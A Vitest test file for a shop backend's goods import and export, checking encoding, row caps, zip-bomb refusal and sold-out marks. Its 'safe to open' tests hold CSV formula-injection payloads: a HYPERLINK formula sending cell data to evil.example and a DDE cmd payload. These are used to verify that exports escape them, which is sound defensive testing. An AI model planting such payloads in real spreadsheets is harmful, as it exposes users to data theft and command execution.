import { randomBytes } from 'node:crypto'
import { writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { PassThrough } from 'node:stream'
import ExcelJS from 'exceljs'
import { parse as parseCsv } from 'csv-parse/sync'
import { afterAll, beforeAll, describe, expect, test } from 'vitest'
import type { ShopRow } from '../src/db/index.ts'
import { readSheetRows, writeSheets, type Cell } from '../src/services/sheets.ts'
import { makeTestContext, type TestContext } from './helpers.ts'
import { makeShop } from './shopFixture.ts'
import { upload } from './uploads.ts'
import { textPart, workbookParts, zipOf, type Parts } from './workbooks.ts'

let t: TestContext
beforeAll(async () => {
  t = await makeTestContext()
})
afterAll(() => t.close())

let mobiles = 13800005100
async function freshShop(): Promise<{ shop: ShopRow; token: string }> {
  return makeShop(t, String(mobiles++))
}

async function importFile(token: string, bytes: Buffer, name: string) {
  const { body } = await upload(t, token, bytes, { kind: 'sheet' }, name)
  if (body.code !== 0) return body
  return t.call('store/goods.import', { file: body.fileID }, token)
}

const goodsOf = async (shop: ShopRow) =>
  (await t.db.selectFrom('goods').select(['name', 'barcode', 'quantity', 'status', 'sold_out_until']).where('shop_id', '=', shop._id).where('deleted_at', 'is', null).orderBy('name').execute()).map((g) => ({
    ...g,
    quantity: Number(g.quantity),
    status: Number(g.status),
    sold_out_until: Number(g.sold_out_until),
  }))
const namesOf = async (shop: ShopRow) => (await goodsOf(shop)).map((g) => g.name).sort()

async function download(url: string, token: string) {
  const res = await t.app.inject({ method: 'GET', url, headers: { authorization: `Bearer ${token}` } })
  return res.rawPayload
}

const HEADER = ['分类', '商品名称', '价格（元）', '']
const chineseNames = (n: number) => Array.from({ length: n }, (_, i) => `青岛纯生啤酒经典款第${i + 1}号（${'醇'.repeat(i % 7)}）`)

describe('every character read as written', () => {
  // zlib hands unpacked XML on in chunks of 16 KB, a file stream in chunks of 64 KB: the name's
  // first character is put across the 64 KB boundary, one or two of its three bytes before it
  const BOUNDARY = 64 * 1024
  test.each([
    ['inline', 1],
    ['inline', 2],
    ['shared', 1],
    ['shared', 2],
  ] as const)('a name cut by a chunk boundary of the %s strings (%i byte before it) comes in whole', async (strings, before) => {
    const { shop, token } = await freshShop()
    const name = '青岛纯生啤酒经典款'
    const build = (pad: string) => workbookParts([HEADER, ['啤酒', '填充', '1', `x${pad}`], ['啤酒', name, '5']], strings)
    const at = Buffer.from(build('')[textPart(build(''))]!).indexOf(Buffer.from(name))
    const parts = build('x'.repeat(BOUNDARY - before - at))
    expect(Buffer.from(parts[textPart(parts)]!).indexOf(Buffer.from(name))).toBe(BOUNDARY - before)
    expect(await importFile(token, await zipOf(parts), 'goods.xlsx')).toMatchObject({ code: 0, added: 2, errors: [] })
    expect(await namesOf(shop)).toEqual(['填充', name].sort())
  })

  test.each(['inline', 'shared'] as const)('5000 rows of Chinese names written by exceljs with %s strings are read intact', async (strings) => {
    const names = chineseNames(5000)
    const file = join(t.config.dataDir, `names-${strings}.xlsx`)
    if (strings === 'shared') {
      const book = new ExcelJS.Workbook()
      const sheet = book.addWorksheet('商品')
      sheet.addRow(HEADER)
      for (const name of names) sheet.addRow(['啤酒', name, 5])
      await book.xlsx.writeFile(file)
    } else {
      const book = new ExcelJS.stream.xlsx.WorkbookWriter({ filename: file, useSharedStrings: false })
      const sheet = book.addWorksheet('商品')
      sheet.addRow(HEADER).commit()
      for (const name of names) sheet.addRow(['啤酒', name, 5]).commit()
      sheet.commit()
      await book.commit()
    }
    const read: string[] = []
    for await (const row of readSheetRows(file, 'xlsx')) read.push(row.cells[1]!)
    expect(read).toEqual(['商品名称', ...names])
  })

  test('bytes that are not UTF-8 cost the row that holds them, by its line', async () => {
    const { shop, token } = await freshShop()
    const parts = workbookParts([HEADER, ['啤酒', '雪花啤酒', '4'], ['啤酒', '坏字BROKEN', '4'], ['啤酒', '百威啤酒', '6']], 'inline')
    const sheet = Buffer.from(parts['xl/worksheets/sheet1.xml']!)
    const at = sheet.indexOf('BROKEN')
    // a lone continuation byte and a cut three-byte character
    parts['xl/worksheets/sheet1.xml'] = Buffer.concat([sheet.subarray(0, at), Buffer.from([0x80, 0xe9, 0x9d]), sheet.subarray(at + 'BROKEN'.length)])
    const report = await importFile(token, await zipOf(parts), 'goods.xlsx')
    expect(report).toMatchObject({ code: 0, added: 2, errors: [{ line: 3, msg: expect.stringContaining('无法识别') }] })
    expect(await namesOf(shop)).toEqual(['百威啤酒', '雪花啤酒'])
  })

  test('a sheet cut short loads the rows before the cut and names the line after them', async () => {
    const { shop, token } = await freshShop()
    const parts = workbookParts([HEADER, ['啤酒', '雪花啤酒', '4'], [], ['啤酒', '百威啤酒', '6']], 'inline')
    parts['xl/worksheets/sheet1.xml'] = String(parts['xl/worksheets/sheet1.xml']).replace('</sheetData></worksheet>', '<row r="5"><c r="A5" t="inl')
    expect(await importFile(token, await zipOf(parts), 'goods.xlsx')).toMatchObject({ code: 0, added: 2, errors: [{ line: 5, msg: '文件此后的内容无法读取' }] })
    expect(await namesOf(shop)).toEqual(['百威啤酒', '雪花啤酒'])
  })

  test.each([
    ['entries in reverse order', (parts: Parts) => zipOf(parts, Object.keys(parts).reverse())],
    // file-type reads up to 1 MB of an entry of unknown size looking for the next one
    ['a large picture ahead of [Content_Types].xml, as a streaming writer puts it', (parts: Parts) => zipOf({ 'xl/media/image1.png': randomBytes(1_200_000), ...parts }, ['xl/media/image1.png', ...Object.keys(parts).reverse()], 'STORE')],
  ])('a workbook with %s is taken', async (_case, zip) => {
    const { shop, token } = await freshShop()
    const parts = workbookParts([HEADER, ['饮料', '农夫山泉 550ml', '2'], ['饮料', '东方树叶 500ml', '5']], 'shared')
    expect(await importFile(token, await zip(parts), 'goods.xlsx')).toMatchObject({ code: 0, added: 2, errors: [] })
    expect(await namesOf(shop)).toEqual(['东方树叶 500ml', '农夫山泉 550ml'])
  })

  test('a goods file over the upload limit says so in words of files', async () => {
    const { token } = await freshShop()
    const { body } = await upload(t, token, Buffer.alloc(10 * 1024 * 1024 + 1, 'a'), { kind: 'sheet' }, 'goods.csv')
    expect(body).toMatchObject({ code: 400, msg: '文件不能超过10MB' })
  })
})

describe('capped early', () => {
  const csvOf = (rows: string[][]) => Buffer.from(`${rows.map((row) => row.join(',')).join('\n')}\n`)

  test('5000 rows load; one more is refused before anything loads, and the file is not read past it', async () => {
    const { shop, token } = await freshShop()
    const names = chineseNames(5001)
    const book = new ExcelJS.Workbook()
    const sheet = book.addWorksheet('商品')
    sheet.addRow(HEADER)
    for (const name of names.slice(0, 5000)) sheet.addRow(['啤酒', name, 5])
    expect(await importFile(token, Buffer.from(await book.xlsx.writeBuffer()), 'goods.xlsx')).toMatchObject({ code: 0, added: 5000, updated: 0, errors: [] })
    expect(await namesOf(shop)).toEqual(names.slice(0, 5000).sort())

    const before = await goodsOf(shop)
    const longer = workbookParts([HEADER, ...names.map((name) => ['啤酒', name, '6'])], 'inline')
    // past the row after the cap the sheet is cut mid-tag: read on, it would be a broken file
    longer['xl/worksheets/sheet1.xml'] = String(longer['xl/worksheets/sheet1.xml']).replace('</sheetData></worksheet>', '<row r="5003"><c r="A5003" t="inl')
    const csv = csvOf([HEADER, ...names.map((name) => ['啤酒', name, '6']), ['啤酒', '"未闭合的引号', '6']])
    for (const [bytes, name] of [
      [await zipOf(longer), 'goods.xlsx'],
      [csv, 'goods.csv'],
    ] as const) {
      expect(await importFile(token, bytes, name)).toMatchObject({ code: 1, msg: '单次最多导入5000行，请分批导入' })
    }
    expect(await goodsOf(shop)).toEqual(before)
  })

  test('a workbook that unpacks to more than any goods file is refused, a few KB of it', async () => {
    const { shop, token } = await freshShop()
    // 40 MB of XML in 40 KB of zip
    const parts = workbookParts([HEADER, ['啤酒', '雪花啤酒', '4', 'x'.repeat(40 * 1024 * 1024)]], 'inline')
    const bomb = await zipOf(parts)
    expect(bomb.length).toBeLessThan(100 * 1024)
    expect(await importFile(token, bomb, 'goods.xlsx')).toMatchObject({ code: 1, msg: expect.stringContaining('文件内容过多') })
    expect(await goodsOf(shop)).toEqual([])
  })

  test('rows reaching the last column cost a few bytes of the file, and little memory', async () => {
    const { shop, token } = await freshShop()
    const parts = workbookParts([HEADER], 'inline')
    const rows = Array.from({ length: 5000 }, (_, i) => `<row r="${i + 2}"><c r="A${i + 2}" t="inlineStr"><is><t>啤酒</t></is></c><c r="B${i + 2}" t="inlineStr"><is><t>远列${i}</t></is></c><c r="C${i + 2}"><v>3</v></c><c r="XFD${i + 2}"><v>1</v></c></row>`)
    parts['xl/worksheets/sheet1.xml'] = String(parts['xl/worksheets/sheet1.xml']).replace('</sheetData>', `${rows.join('')}</sheetData>`)
    const start = process.memoryUsage().heapUsed
    let peak = start
    const sampler = setInterval(() => (peak = Math.max(peak, process.memoryUsage().heapUsed)), 5)
    try {
      expect(await importFile(token, await zipOf(parts), 'goods.xlsx')).toMatchObject({ code: 0, added: 5000, errors: [] })
    } finally {
      clearInterval(sampler)
    }
    expect(await namesOf(shop)).toHaveLength(5000)
    // 16,384 cells a row kept for 5,000 rows would be 650 MB
    expect(peak - start).toBeLessThan(100 * 1024 * 1024)
  })

  test('the error list stops at 100 lines and counts the rest', async () => {
    const { shop, token } = await freshShop()
    const bad = Array.from({ length: 150 }, (_, i) => ['啤酒', `坏价格${i}`, 'abc'])
    const report = await importFile(token, csvOf([HEADER, ['啤酒', '雪花啤酒', '4'], ...bad]), 'goods.csv')
    expect(report).toMatchObject({ code: 0, added: 1, moreErrors: 50 })
    expect(report.errors).toHaveLength(100)
    expect(report.errors.at(-1)).toEqual({ line: 102, msg: '商品价格格式不正确' })
    expect(await namesOf(shop)).toEqual(['雪花啤酒'])
  })
})

describe('safe to open', () => {
  const DANGEROUS = ['=HYPERLINK("http://evil.example/?d="&A2,"点我")', "=cmd|' /C calc'!A0", '+SUM(1,2)', '@SUM(1,1)', '-5度冰啤', "'=已带引号"]

  test.each([
    ['CSV', 'csv'],
    ['xlsx', 'xlsx'],
  ] as const)('goods named like formulas go out as text in the %s file and come back as they were', async (_name, format) => {
    const { shop, token } = await freshShop()
    const made = workbookParts([['分类', '商品名称', '价格（元）', '库存'], ...DANGEROUS.map((name, i) => ["=cmd|' /C calc'!A0", name, String(i + 1), String(i)])], 'inline')
    expect(await importFile(token, await zipOf(made), 'goods.xlsx')).toMatchObject({ code: 0, added: DANGEROUS.length, errors: [] })
    const before = await goodsOf(shop)
    expect(before.map((g) => g.name).sort()).toEqual([...DANGEROUS].sort())

    const { url } = await t.call('store/goods.export', { format }, token)
    const file = await download(url, token)
    if (format === 'csv') {
      const cells = (parseCsv(file, { bom: true, relax_column_count: true }) as string[][]).flat()
      expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([])
      expect(cells).toEqual(expect.arrayContaining(["'=HYPERLINK(\"http://evil.example/?d=\"&A2,\"点我\")", "'-5度冰啤", "''=已带引号"]))
    } else {
      const book = new ExcelJS.Workbook()
      await book.xlsx.load(file as unknown as ArrayBuffer)
      const names = book.getWorksheet('商品')!.getColumn(2).values.slice(2)
      expect(names.map((value) => typeof value)).toEqual(DANGEROUS.map(() => 'string'))
    }
    expect(await importFile(token, file, `goods.${format}`)).toMatchObject({ code: 0, added: 0, updated: DANGEROUS.length, errors: [] })
    expect(await goodsOf(shop)).toEqual(before)
  })

  test('the CSV writer guards every text cell and leaves numbers as numbers', async () => {
    const rows: Cell[][] = [
      ['=1+1', -250, 'tab\tinside'],
      ['\tleading tab', 0, '\rleading CR'],
      ['@me', -3, "'plain"],
    ]
    const out = new PassThrough()
    const chunks: Buffer[] = []
    out.on('data', (chunk: Buffer) => chunks.push(chunk))
    async function* pages() {
      yield rows
    }
    await writeSheets('csv', [{ name: '表', columns: [{ header: '甲' }, { header: '金额（元）', money: true }, { header: '丙' }], pages: pages() }], out)
    const text = Buffer.concat(chunks).toString('utf8')
    expect(text).toContain("'=1+1,-2.50,")
    expect(text).toContain(",-0.03,'plain")
    const file = join(t.config.dataDir, 'guarded.csv')
    writeFileSync(file, text)
    const read: string[][] = []
    for await (const row of readSheetRows(file, 'csv')) read.push(row.cells)
    expect(read).toEqual([['甲', '金额（元）', '丙'], ['=1+1', '-2.50', 'tab\tinside'], ['\tleading tab', '0.00', '\rleading CR'], ['@me', '-0.03', "'plain"]])
  })
})

describe('sold-out marks go out and come back', () => {
  async function shopWithMarks() {
    const { shop, token } = await freshShop()
    const rows = [
      ['分类', '商品名称', '条形码', '价格（元）', '库存', '状态'],
      ['啤酒', '手动售罄', '6901035603201', '5', '10', '售卖中'],
      ['啤酒', '今日售罄', '', '5', '10', '售卖中'],
      ['啤酒', '没有库存', '', '5', '0', '售卖中'],
      ['啤酒', '照常卖', '', '5', '10', '售卖中'],
      ['啤酒', '已下架无库存', '', '5', '0', '已下架'],
    ]
    expect(await importFile(token, await zipOf(workbookParts(rows, 'shared')), 'goods.xlsx')).toMatchObject({ added: 5, errors: [] })
    const ids = new Map((await t.db.selectFrom('goods').select(['_id', 'name']).where('shop_id', '=', shop._id).execute()).map((g) => [g.name, g._id]))
    expect((await t.call('store/goods.soldOut', { ids: [ids.get('手动售罄')], until: 'manual' }, token)).code).toBe(0)
    expect((await t.call('store/goods.soldOut', { ids: [ids.get('今日售罄')], until: 'reopen' }, token)).code).toBe(0)
    return { shop, token }
  }

  test.each(['xlsx', 'csv'] as const)('the shop’s own %s file comes back with nothing added, nothing refused, every mark kept', async (format) => {
    const { shop, token } = await shopWithMarks()
    const before = await goodsOf(shop)
    expect(before.filter((g) => g.sold_out_until !== 0).map((g) => g.name)).toEqual(['今日售罄', '手动售罄'])
    const { url } = await t.call('store/goods.export', { format }, token)
    t.clock.advance(60_000)
    expect(await importFile(token, await download(url, token), `goods.${format}`)).toMatchObject({ code: 0, added: 0, updated: 5, errors: [] })
    expect(await goodsOf(shop)).toEqual(before)
  })

  test('是 marks goods with stock until restocked, 否 takes a mark off, another word is refused by its line', async () => {
    const { shop, token } = await shopWithMarks()
    const before = Object.fromEntries((await goodsOf(shop)).map((g) => [g.name, g.sold_out_until]))
    const csv = ['商品名称,条形码,价格（元）,库存,售罄', '照常卖,,5,10,是', '手动售罄,6901035603201,5,10,否', '今日售罄,,5,10,也许', '没有库存,,5,0,是（2020-01-01 08:00 恢复）'].join('\n')
    const report = await importFile(token, Buffer.from(csv), 'goods.csv')
    expect(report).toMatchObject({ code: 0, added: 0, updated: 3, errors: [{ line: 4, msg: expect.stringContaining('售罄须为') }] })
    expect(Object.fromEntries((await goodsOf(shop)).map((g) => [g.name, g.sold_out_until]))).toEqual({ ...before, 照常卖: -1, 手动售罄: 0, 没有库存: 0 })
  })
})

describe("the operator's library import", () => {
  const HEAD = 'barcode,name,price'
  async function runImport(lines: string[]) {
    const file = join(t.config.dataDir, 'library.csv')
    writeFileSync(file, `${[HEAD, ...lines].join('\n')}\n`)
    const errors: string[] = []
    const logs: string[] = []
    const { runOps } = await import('../src/ops/index.ts')
    const code = await runOps(['catalogue:import', file], { db: t.db, config: t.config, clock: t.clock, out: { log: (m: string) => logs.push(m), error: (m: string) => errors.push(m) } })
    return { code, errors, logs }
  }
  const products = async () => Number((await t.db.selectFrom('products').select((eb) => eb.fn.countAll().as('n')).executeTakeFirstOrThrow()).n)
  // EAN-13 barcodes with their check digit
  const ean = (n: number) => {
    const body = `69${String(n).padStart(10, '0')}`
    const sum = [...body].reduce((s, d, i) => s + Number(d) * (i % 2 ? 3 : 1), 0)
    return `${body}${(10 - (sum % 10)) % 10}`
  }

  test('a file of more than 5000 rows is refused and loads nothing', async () => {
    const before = await products()
    const { code, errors } = await runImport(Array.from({ length: 5001 }, (_, i) => `${ean(i)},库品${i},3`))
    expect([code, errors]).toEqual([1, ['单次最多导入5000行，请分批导入']])
    expect(await products()).toBe(before)
  })

  test('bad rows are listed up to 100 lines, then counted', async () => {
    const { code, errors, logs } = await runImport([`${ean(9000)},好的库品,3`, ...Array.from({ length: 130 }, (_, i) => `${ean(9001 + i)},坏价格,abc`)])
    expect(code).toBe(1)
    expect(errors).toHaveLength(101)
    expect(errors.slice(-2)).toEqual([expect.stringMatching(/^line 102: /), '另有30行有误'])
    expect(logs).toEqual(['loaded 1 products, 130 bad rows'])
  })
})
